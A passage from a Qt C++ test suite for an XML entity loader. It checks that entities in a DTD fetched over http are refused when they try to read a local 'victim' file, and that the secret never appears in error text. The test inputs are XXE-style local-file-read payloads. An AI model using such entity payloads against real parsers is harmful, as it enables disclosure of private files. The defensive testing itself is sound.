                 QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("doc.xml"))));
    g_clientClockAheadMs = 0;
    ParseReads::setNetworkTime(ParseReads::NETWORK_MS);
    const QString spent = QStringLiteral("it is not read: the parse's time for reading over the network (1.5 seconds "
                                         "from its first request) ran out");
    QVERIFY2(texts.size() >= 2, qPrintable(texts.join(u'\n')));
    QVERIFY2(texts.at(0).contains(QLatin1String("held.mod\": ") + spent), qPrintable(texts.join(u'\n')));
    QVERIFY2(texts.at(1).contains(QLatin1String("next.mod\": ") + spent), qPrintable(texts.join(u'\n')));
    QCOMPARE(m_server.requests(), (QList<QByteArray>{"/time/main.dtd", "/time/held.mod"}));
}

// Text read over http has no local file read: a reference that stands in
// it reads none, the replacement text of an entity declared there included,
// however deep in other entities' texts the reference stands, and whoever
// declared the entity it names. The row names the entity and where its
// reference stands. The document's own references read what it declares.
void TestEntityLoader::referencesInNetworkText_data()
{
    QTest::addColumn<QString>("document");
    QTest::addColumn<QString>("outcome");
    QTest::addColumn<bool>("victimRead");
    QTest::addColumn<QString>("says");
    const QString dtd = QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/wraps.dtd\" "
                                       "[<!ENTITY notes SYSTEM \"victim-notes.txt\"><!ENTITY mid \"&notes;\">]>");
    const QString refused = QStringLiteral("failed to load external entity \"file://{dir}/victim-notes.txt\": a resource "
                                           "read over http may not name a local file, nor have one read: the "
                                           "reference to notes stands in the replacement text of %1, which is text "
                                           "read over http");
    QTest::newRow("an http DTD's entity takes in a local file the document declares")
        << dtd + "<d>&wrap;</d>" << "invalid" << false << refused.arg(QLatin1String("wrap"));
    QTest::newRow("the same, never referenced") << dtd + "<d/>" << "" << false << "";
    QTest::newRow("an http DTD's entity takes it in through an entity of the document")
        << dtd + "<d>&deep;</d>" << "invalid" << false << refused.arg(QLatin1String("deep"));
    QTest::newRow("an entity an http DTD declares in character references")
        << dtd + "<d>&built;</d>" << "invalid" << false << refused.arg(QLatin1String("built"));
    QTest::newRow("the document's own reference") << dtd + "<d>&notes;</d>" << "" << true << "";
    // read for the document, its text is the parse's already
    QTest::newRow("the http DTD's entity after the document's own reference")
        << dtd + "<d>&mid;&wrap;</d>" << "" << true << "";
    QTest::newRow("an entity of the document takes it in") << dtd + "<d>&mid;</d>" << "" << true << "";
}

void TestEntityLoader::referencesInNetworkText()
{
    QFETCH(QString, document);
    QFETCH(QString, outcome);
    QFETCH(bool, victimRead);
    QFETCH(QString, says);
    QStringList texts;
    g_victimAsked = 0;
    checkParse(document, QStringLiteral("file://{dir}/doc.xml"), outcome, {"/wraps.dtd"}, {}, texts);
    if (QTest::currentTestFailed())
        return;
    QCOMPARE(g_victimAsked > 0, victimRead);
    QVERIFY2(says.isEmpty() ? texts.isEmpty() : texts.contains(fill(says)), qPrintable(texts.join(u'\n')));
}

namespace {

using Factory = PlainFactory;

} // namespace

// The same in the parse of part of a document, which reuses the entities
// its document's parse declared.
void TestEntityLoader::referencesInNetworkTextOfASubDocument_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("victimRead");
    QTest::newRow("an http DTD's entity takes in a local file") << "&wrap;" << false;
    QTest::newRow("the same through an entity of the document") << "&deep;" << false;
    QTest::newRow("the document's entity takes it in") << "&mid;" << true;
    QTest::newRow("a reference of its own") << "&notes;" << true;
}

void TestEntityLoader::referencesInNetworkTextOfASubDocument()
{
    QFETCH(QString, text);
    QFETCH(bool, victimRead);
    const auto factory = std::make_shared<Factory>();
    DocumentRef d = makeRef<Document>(factory);
    StringInputStream in(fill(QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/wraps.dtd\" "
                                             "[<!ENTITY notes SYSTEM \"victim-notes.txt\"><!ENTITY mid \"&notes;\">]>"
                                             "<d/>")));
    d->parse(in, QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("doc.xml"))), false);
    QCOMPARE(d->getErrorMsg(), QList<ErrorMsg>());
    QVERIFY(d->getDTD() && d->getRoot());
    Ref<Element> target(new ElementImpl(d->getRoot()->getTagName(), Element::ELEMENT));
    g_victimAsked = 0;
    Parser parser;
    StringInputStream sub(text + QStringLiteral("</d>\n"));
    try {
        parser.parseSubDocument(sub, factory.get(), d->getDTD().get(), d->getRoot(), target.get(), true);
    } catch (const XMLException &) {
        // what cannot be read is an error of the part
    }
    QCOMPARE(g_victimAsked > 0, victimRead);
    QStringList texts;
    for (const ErrorMsg &e : parser.getErrorMsg())
        texts << e.getText();
    QVERIFY2(victimRead == texts.isEmpty(), qPrintable(texts.join(u'\n')));
    for (const QString &t : texts)
        QVERIFY2(!t.contains(QString::fromLatin1(SECRET)), qPrintable(t));
}

// Whether a system identifier was written in the text that declares it does
// not depend on how much of that text libxml2 still holds: a long one near
// the end of a DTD (where libxml2 drops the start of its buffer while it
// reads the identifier) is read as a short one is, or one with more text
// after it.
void TestEntityLoader::systemLiteralsWhereverTheBufferStands_data()
{
    QTest::addColumn<bool>("inSubset");
    QTest::addColumn<int>("length");
    QTest::addColumn<int>("after");
    for (const bool inSubset : {false, true})
        for (const int length : {20, 430, 4000})
            for (const int after : {0, 3000})
                QTest::addRow("%s, an identifier of %d letters, %d bytes after it",
                              inSubset ? "the internal subset" : "a local DTD", length, after)
                    << inSubset << length << after;
}

void TestEntityLoader::systemLiteralsWhereverTheBufferStands()
{
    QFETCH(bool, inSubset);
    QFETCH(int, length);
    QFETCH(int, after);
    const QByteArray path = "/literal/" + QByteArray(length, 'q') + ".mod";
    m_server.serve(path, "<!ATTLIST d a CDATA #IMPLIED>\n");
    const QByteArray declaration =
        "<!ENTITY % m SYSTEM \"http://127.0.0.1:" + QByteArray::number(m_server.port()) + path + "\">%m;\n";
    const QByteArray before = "<!ELEMENT d EMPTY>\n<!-- " + QByteArray(2000, 'b') + " -->\n";
    const QByteArray rest = "<!-- " + QByteArray(after, 'a') + " -->\n";
    QString document;
    if (inSubset) {
        document = QString::fromLatin1("<!DOCTYPE d [" + before + declaration + rest + "]><d a=\"1\"/>");
    } else {
        put(QStringLiteral("literal.dtd"), before + declaration + rest);
        document = QStringLiteral("<!DOCTYPE d SYSTEM \"literal.dtd\"><d a=\"1\"/>");
    }
    QStringList texts;
    checkParse(document, QStringLiteral("file://{dir}/doc.xml"), "", {QString::fromLatin1(path)}, {}, texts);
}

QTEST_GUILESS_MAIN(TestEntityLoader)
#include "tst_entityloader.moc"
